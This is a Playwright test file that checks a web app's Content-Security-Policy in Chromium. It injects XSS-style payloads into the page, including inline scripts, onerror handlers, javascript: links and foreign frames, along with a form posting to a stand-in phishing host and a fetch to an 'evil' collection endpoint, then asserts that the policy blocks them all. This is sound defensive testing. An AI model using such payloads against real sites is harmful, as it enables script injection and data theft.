import { expect, test, type Page } from "@playwright/test";

// The built app's Content-Security-Policy, checked in Chromium: markup slipped into the page can
// run no script, frame nothing, re-base no link and submit nowhere, and nothing it asks for leaves
// 127.0.0.1; the app itself still reaches its backend, styles itself and loads images.

const appUrl = () => process.env.CORLIN_E2E_APP_URL ?? "";
const backendUrl = () => process.env.CORLIN_E2E_BACKEND_URL ?? "";

interface Watch {
  dialogs: string[];
  foreignRequests: string[];
  violations: () => Promise<string[]>;
}

/** Records dialogs, requests to other hosts (refused) and the page's policy violations. */
async function watch(page: Page): Promise<Watch> {
  const dialogs: string[] = [];
  const foreignRequests: string[] = [];
  page.on("dialog", (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  await page.route(
    (url) => url.hostname !== "127.0.0.1",
    async (route) => {
      foreignRequests.push(route.request().url());
      await route.abort();
    },
  );
  await page.addInitScript(() => {
    const seen: string[] = [];
    (globalThis as { cspViolations?: string[] }).cspViolations = seen;
    document.addEventListener("securitypolicyviolation", (event) => seen.push(event.effectiveDirective));
  });
  return {
    dialogs,
    foreignRequests,
    violations: () => page.evaluate(() => (globalThis as { cspViolations?: string[] }).cspViolations ?? []),
  };
}

test("the built page carries the policy and the app works under it", async ({ page }) => {
  const watched = await watch(page);
  await page.goto(appUrl());
  await expect(page.getByTestId("backend-version")).toHaveText("Backend version 1.0.0");
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain(`connect-src 'self' ${backendUrl()}`);
  expect(await watched.violations()).toEqual([]);
  expect(watched.foreignRequests).toEqual([]);
});

test("hostile markup runs nothing, frames nothing, re-bases and submits nothing", async ({ page }) => {
  const watched = await watch(page);
  await page.goto(appUrl());
  await expect(page.getByTestId("backend-version")).toHaveText("Backend version 1.0.0");
  const startUrl = page.url();

  await page.evaluate(() => {
    const ran = (globalThis as { ran?: string[] }).ran ?? [];
    (globalThis as { ran?: string[] }).ran = ran;
    const holder = document.createElement("div");
    document.body.append(holder);
    const inline = document.createElement("script");
    inline.textContent = "window.ran.push('inline'); alert('inline')";
    holder.append(inline);
    const foreign = document.createElement("script");
    foreign.src = "https://cdn.evil.test/x.js";
    holder.append(foreign);
    holder.insertAdjacentHTML(
      "beforeend",
      "<img src=\"/missing.png\" onerror=\"window.ran.push('handler'); alert('handler')\">" +
        "<iframe srcdoc=\"<script>parent.alert('srcdoc')</script>\"></iframe>" +
        '<iframe src="https://frame.evil.test/"></iframe>' +
        '<object data="https://object.evil.test/x"></object>' +
        '<embed src="https://embed.evil.test/x">' +
        "<a id=\"js\" href=\"javascript:window.ran.push('link');alert('link')\">js</a>" +
        '<form id="phish" action="https://phish.evil.test/steal" method="post"><input name="p" value="x"></form>',
    );
  });
  await page.locator("#js").click();
  await page.evaluate(() => (document.getElementById("phish") as HTMLFormElement).submit());
  // A <base> may not re-point relative links.
  const resolved = await page.evaluate(() => {
    const base = document.createElement("base");
    base.href = "https://base.evil.test/";
    document.head.append(base);
    const link = document.createElement("a");
    link.href = "relative";
    return link.href;
  });
  expect(new URL(resolved).origin).toBe(new URL(startUrl).origin);
  const fetched = await page.evaluate(() =>
    fetch("https://api.evil.test/collect").then(
      () => "sent",
      () => "refused",
    ),
  );
  expect(fetched).toBe("refused");

  await expect
    .poll(async () => new Set(await watched.violations()))
    .toEqual(
      new Set([
        "script-src-elem",
        "script-src-attr",
        "frame-src",
        "object-src",
        "form-action",
        "base-uri",
        "connect-src",
      ]),
    );
  expect(await page.evaluate(() => (globalThis as { ran?: string[] }).ran)).toEqual([]);
  expect(watched.dialogs).toEqual([]);
  expect(watched.foreignRequests).toEqual([]);
  expect(page.url()).toBe(startUrl);
});

test("styles may be injected at run time and images load from the backend and https hosts", async ({
  page,
}) => {
  const watched = await watch(page);
  const pixel = Buffer.from(
    "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=",
    "base64",
  );
  // Registered after the refusing route, so it answers the one https image itself.
  await page.route("https://images.example.test/**", (route) =>
    route.fulfill({ status: 200, contentType: "image/png", body: pixel }),
  );
  await page.goto(appUrl());
  await expect(page.getByTestId("backend-version")).toHaveText("Backend version 1.0.0");
  const result = await page.evaluate(async (backend) => {
    const style = document.createElement("style");
    style.textContent = "#styled { color: rgb(1, 2, 3); }";
    document.head.append(style);
    const styled = document.createElement("p");
    styled.id = "styled";
    document.body.append(styled);
    const load = (src: string) =>
      new Promise<boolean>((resolve) => {
        const image = new Image();
        image.onload = () => resolve(true);
        image.onerror = () => resolve(false);
        image.src = src;
      });
    return {
      color: getComputedStyle(styled).color,
      backendImage: await load(`${backend}/media/messages/welcome.svg`),
      httpsImage: await load("https://images.example.test/pixel.png"),
    };
  }, backendUrl());
  expect(result).toEqual({ color: "rgb(1, 2, 3)", backendImage: true, httpsImage: true });
  expect(await watched.violations()).toEqual([]);
});
